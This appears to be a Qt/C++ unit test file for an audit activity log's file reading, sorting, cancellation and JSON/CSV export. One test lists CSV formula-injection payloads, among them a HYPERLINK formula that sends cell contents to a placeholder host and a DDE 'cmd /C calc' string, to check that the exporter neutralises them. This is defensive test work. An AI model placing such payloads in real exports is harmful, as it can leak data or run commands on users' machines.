#include "ActivityFixture.h"
#include "TestHome.h"
#include "TestRegistry.h"
#include "activity/ActivityLog.h"
#include "activity/AuditLineDecoder.h"
#include "logging/AuditLogStore.h"
#include "platform/UserDefaults.h"

#include <QFile>
#include <QCollator>
#include <QDir>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QSemaphore>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QThreadPool>
#include <QtConcurrent/QtConcurrentRun>

#include <fcntl.h>
#include <memory>
#include <unistd.h>

using namespace obre;
using namespace Qt::StringLiterals;

namespace {

// The checked-in text; OBRE_UPDATE_GOLDEN=1 writes `made` there first (to review by eye).
QByteArray golden(const QString &name, const QByteArray &made)
{
    QFile file(qEnvironmentVariable("OBRE_SOURCE_DIR") + QStringLiteral("/tests/activity/golden/") + name);
    if (qEnvironmentVariableIsSet("OBRE_UPDATE_GOLDEN") && file.open(QIODevice::WriteOnly))
        file.write(made);
    file.close();
    file.open(QIODevice::ReadOnly);
    return file.readAll();
}

QByteArray readAll(const QString &path)
{
    QFile file(path);
    file.open(QIODevice::ReadOnly);
    return file.readAll();
}

// The file index of a log made of these lines.
std::shared_ptr<const AuditLogFileIndex> indexOf(const QString &path, const QList<QByteArray> &lines)
{
    QFile file(path);
    if (!file.open(QIODevice::WriteOnly))
        return nullptr;
    for (const QByteArray &line : lines)
        file.write(line + '\n');
    file.close();
    const int fd = ::open(QFile::encodeName(path).constData(), O_RDONLY | O_CLOEXEC);
    return AuditLogFileIndex::build(fd, QFileInfo(path).size());
}

ActivityEntry entryFor(const AuditEvent &e)
{
    ActivityEntry entry;
    entry.secs = e.timestamp.toSecsSinceEpoch();
    entry.category = e.category;
    entry.severity = e.severity;
    entry.result = e.result;
    entry.length = 0;
    return entry;
}

// Events whose texts differ in case, accents and escapes, for the sorts and the exports.
QList<AuditEvent> variedEvents(int count)
{
    const QStringList users{QStringLiteral("bob"), QStringLiteral("Alice"), QString::fromUtf8("Émile"),
                            QStringLiteral("alice"), QStringLiteral("carol \"cc\""), QStringLiteral("Bob")};
    QList<AuditEvent> events;
    for (int i = 0; i < count; ++i) {
        AuditEvent e = obre::test::fixtureEvent(count - i, AuditCategory::session,
                                                i % 7 == 0 ? AuditResult::failure : AuditResult::success,
                                                QStringLiteral("step_%1").arg(i % 13), users[i % users.size()],
                                                i % 5 == 0 ? std::nullopt : std::optional(QStringLiteral("host-%1").arg(i % 9)),
                                                QStringLiteral("Ran\tstep %1 \\ of\n\"all\"").arg(i));
        e.id = QUuid::fromString(QStringLiteral("00000000-0000-4000-8000-%1").arg(i, 12, 10, QLatin1Char('0')));
        e.timestamp = QDateTime::fromSecsSinceEpoch(QDateTime::currentSecsSinceEpoch() - 10LL * (count - i), Qt::UTC);
        e.details = {{QStringLiteral("duration"), QStringLiteral("%1s").arg(i % 60)}};
        events.prepend(e); // newest first
    }
    return events;
}

} // namespace

// The activity log over a real audit log file: the whole file, not only the events held in
// memory, and the exports of it.
class ActivityLogTest : public QObject {
    Q_OBJECT

    struct Fixture {
        QTemporaryDir dir{obre::test::TestHome::current().root() + "/activity-XXXXXX"};
        QString logPath = dir.path() + "/audit.log.jsonl";
        UserDefaults defaults{dir.path() + "/defaults.conf"};
        std::unique_ptr<AuditLogStore> store;

        // `count` events a minute apart, oldest first, the third one mentioning a café.
        void writeLog(int count)
        {
            QFile file(logPath);
            QVERIFY(file.open(QIODevice::WriteOnly));
            for (int i = 0; i < count; ++i) {
                AuditEvent e = obre::test::fixtureEvent(count - i, AuditCategory::session,
                                                        i % 10 == 0 ? AuditResult::failure : AuditResult::success,
                                                        QStringLiteral("session_opened"));
                e.timestamp = QDateTime::currentDateTimeUtc().addSecs(-60LL * (count - i));
                e.timestamp = QDateTime::fromSecsSinceEpoch(e.timestamp.toSecsSinceEpoch(), Qt::UTC);
                e.message = i == 2 ? QString::fromUtf8("Opened the Café tunnel") : QStringLiteral("Opened %1").arg(i);
                file.write(e.toJsonLine() + '\n');
            }
            file.write("not json at all\n");
        }

        void open()
        {
            store = std::make_unique<AuditLogStore>(logPath, defaults, AuditIdentity{"alice", {}, "ws-01"});
            QVERIFY(QTest::qWaitFor([&] { return store->isLoaded(); }, 10000));
        }
    };

    static bool settled(ActivityLog &log, qint64 total)
    {
        return QTest::qWaitFor([&] { return log.coversWholeLog() && !log.isQuerying() && log.result().counts.total == total; },
                               20000);
    }

private slots:
    void coversTheWholeFileAndEventsRecordedSince()
    {
        Fixture f;
        f.writeLog(1500);
        f.open();
        QCOMPARE(f.store->recentEvents().size(), AuditLogStore::maxMemoryEvents);
        ActivityLog log(*f.store);
        QVERIFY(settled(log, 1500));
        QCOMPARE(log.result().counts.failures, 150);
        QCOMPARE(qsizetype(log.result().ordered.size()), 1500);

        f.store->log(AuditCategory::security, "prod_unlocked", AuditSeverity::warning, std::nullopt, std::nullopt,
                     std::nullopt, std::nullopt, std::nullopt, std::nullopt, "PROD unlocked", {}, AuditResult::success);
        QVERIFY(settled(log, 1501));
        QCOMPARE(log.result().counts.of(AuditCategory::security), 1);
        QCOMPARE(log.event(log.result().ordered.front())->action, QStringLiteral("prod_unlocked"));

        // A search reaches events older than the held thousand, in any letter case.
        ActivityFilter filter;
        filter.search = QString::fromUtf8("CAFÉ").toLower();
        log.setQuery(filter, ActivitySortColumn::date, true);
        QVERIFY(QTest::qWaitFor([&] { return !log.isQuerying() && log.result().ordered.size() == 1; }, 20000));
        QCOMPARE(log.event(log.result().ordered.front())->message, QString::fromUtf8("Opened the Café tunnel"));
        filter.search = QStringLiteral("opened 1499");
        log.setQuery(filter, ActivitySortColumn::date, true);
        QVERIFY(QTest::qWaitFor([&] { return !log.isQuerying() && log.result().ordered.size() == 1; }, 20000));

        // Exported: everything, newest first, the file's undecodable line left out.
        const QString csv = f.dir.path() + "/all.csv";
        QCOMPARE(exportActivity(*log.source(), ActivityExportFormat::csv, csv), std::nullopt);
        const QList<QByteArray> lines = readAll(csv).split('\n');
        QCOMPARE(lines.size(), 1 + 1501);
        QVERIFY(lines[1].contains("\"prod_unlocked\""));
        QVERIFY(lines.last().contains("\"Opened 0\""));
    }

    // The file is read from where it stood once the writer had flushed; an event recorded
    // before that flush is both in the file and among the events held since.
    void anEventRecordedWhileTheFileIsReadCountsOnce()
    {
        Fixture f;
        f.writeLog(20);
        f.open();
        QSemaphore held;
        f.store->snapshotFile([&held](int fd, qint64) {
            held.acquire();
            if (fd >= 0)
                ::close(fd);
        });
        ActivityLog log(*f.store);
        f.store->log(AuditCategory::security, "prod_unlocked", AuditSeverity::warning, std::nullopt, std::nullopt,
                     std::nullopt, std::nullopt, std::nullopt, std::nullopt, "PROD unlocked", {}, AuditResult::success);
        held.release();
        QVERIFY(QTest::qWaitFor(
            [&] { return log.coversWholeLog() && !log.isQuerying() && log.result().counts.total >= 21; }, 20000));
        QCOMPARE(log.result().counts.total, 21);
        QCOMPARE(log.result().counts.of(AuditCategory::security), 1);
    }

    // On a machine of two or three cores the index pool has a single thread, and the indexing
    // task runs on it: decoding its pieces must not wait for tasks queued behind it.
    void indexingFinishesOnAPoolOfOneThread()
    {
        Fixture f;
        f.writeLog(300);
        auto *pool = new QThreadPool; // left behind if the indexing hangs
        pool->setMaxThreadCount(1);
        const int fd = ::open(QFile::encodeName(f.logPath).constData(), O_RDONLY | O_CLOEXEC);
        QVERIFY(fd >= 0);
        const qint64 size = QFileInfo(f.logPath).size();
        QFuture<std::shared_ptr<const AuditLogFileIndex>> indexing =
            QtConcurrent::run(pool, [fd, size, pool] { return AuditLogFileIndex::build(fd, size, nullptr, pool); });
        QVERIFY(QTest::qWaitFor([&] { return indexing.isFinished(); }, 20000));
        QVERIFY(indexing.result());
        QCOMPARE(indexing.result()->entries().size(), size_t(300));
        delete pool;
    }

    void clearingStartsAfreshWithTheClearingEvent()
    {
        Fixture f;
        f.writeLog(20);
        f.open();
        ActivityLog log(*f.store);
        QVERIFY(settled(log, 20));
        f.store->clear(20);
        QVERIFY(settled(log, 1));
        const AuditEvent cleared = *log.event(log.result().ordered.front());
        QCOMPARE(cleared.action, QStringLiteral("audit_log_cleared"));
        QCOMPARE(cleared.details.value("clearedEvents"), QStringLiteral("20"));
    }

    void exportsMatchTheirGoldenFiles()
    {
        const ActivitySource source(nullptr, obre::test::goldenEvents());
        QTemporaryDir dir;
        const QString json = dir.path() + "/obre-history.json";
        const QString csv = dir.path() + "/obre-history.csv";
        QCOMPARE(exportActivity(source, ActivityExportFormat::json, json), std::nullopt);
        QCOMPARE(exportActivity(source, ActivityExportFormat::csv, csv), std::nullopt);
        QCOMPARE(readAll(json), golden("obre-history.json", readAll(json)));
        QCOMPARE(readAll(csv), golden("obre-history.csv", readAll(csv)));
        // The same text as the audit log's own export of these events.
        QJsonArray array;
        for (const AuditEvent &e : obre::test::goldenEvents())
            array.append(e.toJson());
        // Forward slashes are escaped, which the document writer leaves alone.
        QVERIFY(readAll(json).contains(R"("x\/y")"));
        QCOMPARE(readAll(json), QJsonDocument(array).toJson(QJsonDocument::Indented).replace("/", "\\/"));
        QCOMPARE(activityExportText(source, ActivityExportFormat::json), readAll(json));
        // Also in an event whose text is left to the document writer (a key beyond ASCII).
        AuditEvent beyondAscii = obre::test::goldenEvents().first();
        beyondAscii.details = {{QString::fromUtf8("ключ"), QStringLiteral("a/b")}};
        const QByteArray written =
            activityExportText(ActivitySource(nullptr, {beyondAscii}), ActivityExportFormat::json);
        QVERIFY(written.contains(R"("a\/b")"));
        QVERIFY(!written.contains("a/b"));

        const ActivitySource none(nullptr, {});
        QCOMPARE(activityExportText(none, ActivityExportFormat::json), QByteArray("[\n]\n"));
        QCOMPARE(activityExportText(none, ActivityExportFormat::csv),
                 QByteArray("timestamp,category,action,result,severity,user,targetType,targetName,environment,message,"
                            "redacted,error\n"));
    }

    void exportedTextCellsNeverOpenAsFormulas_data()
    {
        QTest::addColumn<QString>("value");
        QTest::addColumn<bool>("guarded");
        QTest::newRow("hyperlink") << u"=HYPERLINK(\"http://x/?\"&A1,\"x\")"_s << true;
        QTest::newRow("dde") << QStringLiteral("=cmd|' /C calc'!A0") << true;
        QTest::newRow("at") << QStringLiteral("@SUM(1)") << true;
        QTest::newRow("plus") << QStringLiteral("+1") << true;
        QTest::newRow("minus") << QStringLiteral("-1") << true;
        QTest::newRow("tab") << QStringLiteral("\t=1+1") << true;
        QTest::newRow("carriage return") << QStringLiteral("\r=1+1") << true;
        QTest::newRow("formula later in the text") << QStringLiteral("a=1+1") << false;
        QTest::newRow("ordinary") << QStringLiteral("db-1 primary") << false;
        QTest::newRow("empty") << QString() << false;
    }

    // Each text column: target, environment, message, error, user and action.
    void exportedTextCellsNeverOpenAsFormulas()
    {
        QFETCH(QString, value);
        QFETCH(bool, guarded);
        AuditEvent e = obre::test::goldenEvents().front();
        e.macUsername = value;
        e.action = value;
        e.targetName = value;
        e.environment = value;
        e.message = value;
        e.errorMessage = value;
        const ActivitySource source(nullptr, {e});

        QString cell = value;
        cell.replace(u'"', QStringLiteral("\"\""));
        cell = u'"' + (guarded ? u"'"_s : QString()) + cell + u'"';
        const QByteArray line = activityExportText(source, ActivityExportFormat::csv).split('\n').value(1);
        const QByteArray expected = QStringList{u"\"2026-03-04T09:59:30Z\""_s, u"\"tunnel\""_s, cell,
                                                u"\"failure\""_s, u"\"warning\""_s, cell, u"\"tunnel\""_s, cell,
                                                cell, cell, u"\"true\""_s, cell}
                                        .join(u',')
                                        .toUtf8();
        QCOMPARE(line, expected);

        // The JSON export keeps every value as it was.
        const QJsonObject json =
            QJsonDocument::fromJson(activityExportText(source, ActivityExportFormat::json)).array().at(0).toObject();
        for (const char *key : {"macUsername", "action", "targetName", "environment", "message", "errorMessage"})
            QCOMPARE(json.value(QLatin1String(key)).toString(), value);
    }

    // A sort over more events than one piece of work reports its progress as it goes, and its
    // order is the stable, case-insensitive order of the locale over the log's newest-first order.
    void aLargeSortReportsProgressAndOrdersStably()
    {
        Fixture f;
        QList<QByteArray> lines;
        const QList<AuditEvent> events = variedEvents(40'000);
        for (auto it = events.crbegin(); it != events.crend(); ++it)
            lines << it->toJsonLine();
        {
            QFile file(f.logPath);
            QVERIFY(file.open(QIODevice::WriteOnly));
            file.write(lines.join('\n') + '\n');
        }
        f.open();
        ActivityLog log(*f.store);
        QVERIFY(settled(log, 40'000));

        QList<int> reported;
        connect(&log, &ActivityLog::queryProgressChanged, this, [&](int percent) { reported << percent; });
        const quint64 generation = log.setQuery({}, ActivitySortColumn::user, false);
        QVERIFY(QTest::qWaitFor([&] { return !log.isQuerying() && log.result().generation == generation; }, 60000));
        QVERIFY(reported.size() >= 3);
        QVERIFY(std::is_sorted(reported.begin(), reported.end()));
        QCOMPARE(std::adjacent_find(reported.begin(), reported.end()), reported.end());
        QCOMPARE(reported.last(), 100);

        QCollator collator(QLocale::system());
        collator.setCaseSensitivity(Qt::CaseInsensitive);
        QList<AuditEvent> expected = events;
        std::stable_sort(expected.begin(), expected.end(), [&](const AuditEvent &a, const AuditEvent &b) {
            return collator.compare(a.macUsername, b.macUsername) < 0;
        });
        // Within the day groups: today's events gather first, then yesterday's.
        QList<QUuid> expectedIds, shownIds;
        for (const ActivityDayGroup &group : log.result().groups)
            for (const AuditEvent &e : std::as_const(expected))
                if (DayTitles(ActivityClock::current()).title(e.timestamp.toSecsSinceEpoch()) == group.title)
                    expectedIds << e.id;
        for (const ActivityEntry &entry : log.result().ordered)
            shownIds << log.event(entry)->id;
        QCOMPARE(shownIds.size(), expectedIds.size());
        QVERIFY(shownIds == expectedIds);
    }

    // Cancelled while it runs, a sort leaves the list as it was; of two requests in a row only
    // the newer one's result is ever shown.
    void aCancelledSortKeepsTheOrderAndTheNewestRequestWins()
    {
        Fixture f;
        f.writeLog(30'000);
        f.open();
        ActivityLog log(*f.store);
        QVERIFY(settled(log, 30'000));
        const quint64 before = log.result().generation;
        const std::vector<ActivityEntry> order = log.result().ordered;

        QSignalSpy cancelled(&log, &ActivityLog::queryCancelled);
        QSignalSpy changed(&log, &ActivityLog::resultChanged);
        auto once = std::make_shared<QMetaObject::Connection>();
        *once = connect(&log, &ActivityLog::queryProgressChanged, this, [&log, once] {
            disconnect(*once);
            log.cancelQuery();
        });
        log.setQuery({}, ActivitySortColumn::subject, true);
        QVERIFY(cancelled.wait(60000));
        QCOMPARE(changed.count(), 0);
        QCOMPARE(log.result().generation, before);
        QVERIFY(!log.isQuerying());
        QCOMPARE(log.result().ordered.size(), order.size());
        QVERIFY(std::equal(order.begin(), order.end(), log.result().ordered.begin(),
                           [](const ActivityEntry &a, const ActivityEntry &b) { return a.offset == b.offset; }));
        // An event recorded afterwards reruns the query the list shows, not the cancelled one.
        f.store->log(AuditCategory::security, "prod_unlocked", AuditSeverity::warning, std::nullopt, std::nullopt,
                     std::nullopt, std::nullopt, std::nullopt, std::nullopt, "PROD unlocked", {}, AuditResult::success);
        QVERIFY(settled(log, 30'001));
        QCOMPARE(log.event(log.result().ordered.front())->action, QStringLiteral("prod_unlocked"));

        QList<quint64> shown;
        connect(&log, &ActivityLog::resultChanged, this, [&] { shown << log.result().generation; });
        log.setQuery({}, ActivitySortColumn::date, false);
        const quint64 newer = log.setQuery({}, ActivitySortColumn::date, true);
        ActivityFilter failures;
        failures.result = AuditResult::failure;
        const quint64 newest = log.setQuery(failures, ActivitySortColumn::date, false);
        QVERIFY(newest > newer);
        QVERIFY(QTest::qWaitFor([&] { return !log.isQuerying() && !shown.isEmpty(); }, 60000));
        QCOMPARE(shown, QList<quint64>{newest});
        QCOMPARE(qsizetype(log.result().ordered.size()), 3000);
        QVERIFY(log.result().ordered.front().secs <= log.result().ordered.back().secs);
    }

    void anExportCancelledMidwayLeavesNoFile_data()
    {
        QTest::addColumn<int>("format");
        QTest::addColumn<bool>("earlierFile");
        QTest::newRow("json") << int(ActivityExportFormat::json) << false;
        QTest::newRow("csv") << int(ActivityExportFormat::csv) << false;
        QTest::newRow("csv over an earlier export") << int(ActivityExportFormat::csv) << true;
    }

    void anExportCancelledMidwayLeavesNoFile()
    {
        QFETCH(int, format);
        QFETCH(bool, earlierFile);
        const ActivitySource source(nullptr, variedEvents(30'000));
        QTemporaryDir dir;
        const QString path = dir.path() + "/obre-history.out";
        if (earlierFile) {
            QFile old(path);
            QVERIFY(old.open(QIODevice::WriteOnly));
            old.write("earlier export\n");
        }
        std::atomic<bool> cancel{false};
        QList<qint64> done;
        const auto problem = exportActivity(source, ActivityExportFormat(format), path, &cancel,
                                            [&](qint64 written, qint64 total) {
                                                done << written;
                                                QCOMPARE(total, qint64(30'000));
                                                cancel.store(true);
                                            });
        QCOMPARE(problem, std::optional(QStringLiteral("Cancelled")));
        QCOMPARE(done.size(), 1);
        QVERIFY(done.first() > 0 && done.first() < 30'000);
        // Nothing of the cancelled export is left beside the destination, nor in its place.
        QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden),
                 earlierFile ? QStringList{"obre-history.out"} : QStringList{});
        if (earlierFile)
            QCOMPARE(readAll(path), QByteArray("earlier export\n"));
    }

    // The events of a log file, exported, are the golden texts, and the file's lines read the
    // quick way decode to what the full decoder gives.
    void exportsOfTheLogFileMatchTheirGoldenFiles()
    {
        QTemporaryDir dir;
        QList<QByteArray> lines;
        const QList<AuditEvent> events = obre::test::goldenEvents();
        for (auto it = events.crbegin(); it != events.crend(); ++it)
            lines << it->toJsonLine();
        const auto index = indexOf(dir.path() + "/audit.log.jsonl", lines);
        QVERIFY(index);
        const ActivitySource source(index, {});
        QCOMPARE(source.size(), 2);
        for (const ActivityEntry &entry : index->entries())
            QVERIFY(decodeIndexedAuditLine(index->line(entry), entry).has_value());
        QCOMPARE(activityExportText(source, ActivityExportFormat::json), golden("obre-history.json", {}));
        QCOMPARE(activityExportText(source, ActivityExportFormat::csv), golden("obre-history.csv", {}));
    }

    void quickDecodingMatchesTheFullDecoder_data()
    {
        QTest::addColumn<QByteArray>("line");
        QTest::addColumn<bool>("quick");
        const QList<AuditEvent> golden = obre::test::goldenEvents();
        QTest::newRow("every field") << golden[0].toJsonLine() << true;
        QTest::newRow("required fields only") << golden[1].toJsonLine() << true;
        AuditEvent odd = golden[0];
        odd.message = QString::fromUtf8("Z\u00fcrich \u2014 \U0001F680 tab\there \\ back/slash");
        odd.details = {{QString::fromUtf8("ключ"), QStringLiteral("v")}, {QStringLiteral("a\"b"), QStringLiteral("c\nd")}};
        QTest::newRow("accents, emoji and escapes") << odd.toJsonLine() << true;
        odd.message = QStringLiteral("bell\u0007");
        QTest::newRow("a control character") << odd.toJsonLine() << false;
        const QByteArray compact = QJsonDocument(golden[0].toJson()).toJson(QJsonDocument::Compact);
        QTest::newRow("the document writer's compact form") << compact << true;
        QByteArray unknown = golden[1].toJsonLine();
        unknown.insert(1, "\"zzNew\":\"kept out\",\"aaNew\":\"x\",");
        QTest::newRow("unknown keys") << unknown << true;
        QByteArray spaced = golden[1].toJsonLine();
        spaced.replace("\":", "\" : ").replace(",\"", " , \"");
        QTest::newRow("spaces") << spaced << true;
        QByteArray nulled = golden[1].toJsonLine();
        nulled.insert(1, "\"targetName\":null,");
        QTest::newRow("a null") << nulled << false;
        QByteArray twice = golden[1].toJsonLine();
        twice.insert(1, "\"action\":\"first\",");
        QTest::newRow("a key twice") << twice << false;
        QByteArray escapedSlash = golden[1].toJsonLine();
        escapedSlash.replace("All checks passed", "All\\/checks \\u0041");
        QTest::newRow("a \\u escape") << escapedSlash << false;
    }

    void quickDecodingMatchesTheFullDecoder()
    {
        QFETCH(QByteArray, line);
        QFETCH(bool, quick);
        const auto full = AuditEvent::fromJsonLine(line);
        QVERIFY(full);
        const auto decoded = decodeIndexedAuditLine(line, entryFor(*full));
        QCOMPARE(decoded.has_value(), quick);
        if (decoded)
            QVERIFY(*decoded == *full);
        // The sort keys read alone agree with it too.
        for (const auto &[key, value] : {std::pair{"action", full->action},
                                         std::pair{"targetName", full->targetName.value_or(QString())},
                                         std::pair{"macUsername", full->macUsername}}) {
            const auto text = indexedLineText(line, key);
            if (quick)
                QVERIFY(text.has_value());
            if (text)
                QCOMPARE(*text, value);
        }
        // Written out, the same text as the document writer's, or left to it.
        QByteArray written;
        const QByteArray document =
            QJsonDocument(QJsonArray{full->toJson()}).toJson(QJsonDocument::Indented).replace("/", "\\/");
        if (appendExportedEventJson(written, *full))
            QCOMPARE(written, document.mid(2, document.size() - 5));
        else
            QVERIFY(written.isEmpty());
    }

    void aFailedExportSaysSoAndLeavesNothing()
    {
        const ActivitySource source(nullptr, obre::test::goldenEvents());
        QTemporaryDir dir;
        const auto missingFolder = exportActivity(source, ActivityExportFormat::json, dir.path() + "/no/such/x.json");
        QVERIFY(missingFolder && !missingFolder->isEmpty());
        QFile::setPermissions(dir.path(), QFile::ReadOwner | QFile::ExeOwner);
        const auto problem = exportActivity(source, ActivityExportFormat::csv, dir.path() + "/out.csv");
        QFile::setPermissions(dir.path(), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
        if (::geteuid() == 0)
            QSKIP("root writes anywhere");
        QVERIFY(problem.has_value());
        QVERIFY(!problem->isEmpty());
        QVERIFY(!QFile::exists(dir.path() + "/out.csv"));
    }
};

OBRE_TEST(ActivityLogTest)
#include "ActivityLogTest.moc"
